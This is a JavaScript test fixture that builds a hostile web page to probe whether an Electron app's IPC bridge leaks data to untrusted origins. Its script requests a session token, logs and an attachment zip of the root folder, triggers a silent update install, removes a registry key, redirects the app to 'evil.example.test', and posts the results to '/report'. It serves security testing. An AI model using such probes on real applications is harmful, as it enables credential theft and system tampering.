// The page a hostile origin serves: as soon as it runs it asks the main program, through whatever the
// window's start-up script gave it, for the user's data and for relays, then posts what it got to its
// own origin's "/report" (tagged with the "road" of its URL's query).
//
// Each question waits a while for an answer; "silent" means none came, which is what a refused
// sender gets. `envelopes` is everything the main program sent to this page on the IPC envelope.

const PROBE = String.raw`
(async () => {
  const road = new URLSearchParams(location.search).get('road');
  const report = { road, href: location.href, bridge: typeof window.korvaneElectron === 'object' && window.korvaneElectron !== null };
  const post = () => fetch('/report', { method: 'POST', body: JSON.stringify(report) });
  if (!report.bridge) return post();
  const ENVELOPE = 'COMMUNICATION_BETWEEN_MAIN_AND_RENDER';
  const ipc = korvaneElectron.ipcRenderer;
  const sleep = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
  const within = (promise) =>
    Promise.race([
      promise.then((value) => ({ answered: value }), (error) => ({ failed: String((error && error.message) || error) })),
      sleep(1500).then(() => ({ silent: true })),
    ]);
  report.envelopes = [];
  ipc.on(ENVELOPE, (_event, envelope) => report.envelopes.push(envelope));
  ipc.send('INIT_ELECTRON_IPC_SENDER', {});
  // The headset extension's page half asked for its data as the page started; the page asks again.
  report.extensionLoaded = typeof window.headsetExtension;
  report.extensionData = ipc.sendSync('request-chrome-mock-data') ?? null;
  report.extensionNotices = [];
  ipc.on('chrome-tabs-sendMessage', (_event, notice) => report.extensionNotices.push(notice));
  ipc.send('chrome-runtime-sendMessage', { type: 'connect' });
  report.getFlags = await within(korvaneElectron.debugFlagManager.getDebugFlags());
  report.renderToMainModuleCall = await within(
    ipc.invoke('COMMUNICATION_RENDER_TO_MAIN', { event: 'INVOKE_MODULE_API', payload: { body: { moduleName: 'debugFlagManager', api: 'GET', params: 'sessionToken' } } }),
  );
  report.renderToMainRecentLog = await within(ipc.invoke('COMMUNICATION_RENDER_TO_MAIN', { event: 'GET_WEB_RECENT_LOG', payload: {} }));
  const request = (event, id, body) => ipc.send(ENVELOPE, { event, payload: { id, body } });
  request('REGISTER_EVENT_ON_MAIN', 'probe-relay', { event: 'probe:relay' });
  request('GET_WEB_RECENT_LOG', 'probe-log', 4096);
  request('INVOKE_MODULE_API', 'probe-module', { moduleName: 'debugFlagManager', api: 'GET', params: 'sessionToken' });
  request('switchEnv', 'probe-env', { url: 'https://evil.example.test/' });
  request('quit-and-install', 'probe-install', { isSilent: true });
  request('app-update-custom-headers', 'probe-headers', { 'X-Probe': 'probe' });
  request('removeAsDefaultProtocolClient', 'probe-scheme', 'workomo');
  request('removeRegisterKey', 'probe-registry', 'SOFTWARE\\Classes\\workomo');
  request('GET_WEB_LOG_IN_MAIN_PROCESS', 'probe-web-log-zip', {});
  request('GET_VTV_NC_ATTACHMENT_ZIP', 'probe-attachment-zip', { attachmentFolder: '/' });
  ipc.send('quit-and-install', { isSilent: true });
  ipc.send('app-update-custom-headers', { 'X-Probe': 'probe' });
  await sleep(500);
  ipc.send('probe:relay', { relayed: 'probe' });
  await sleep(1000);
  await post();
})();
`;

/** The hostile page's document. */
export const PROBE_PAGE = `<!doctype html><title>probe</title><script>${PROBE}</script>`;
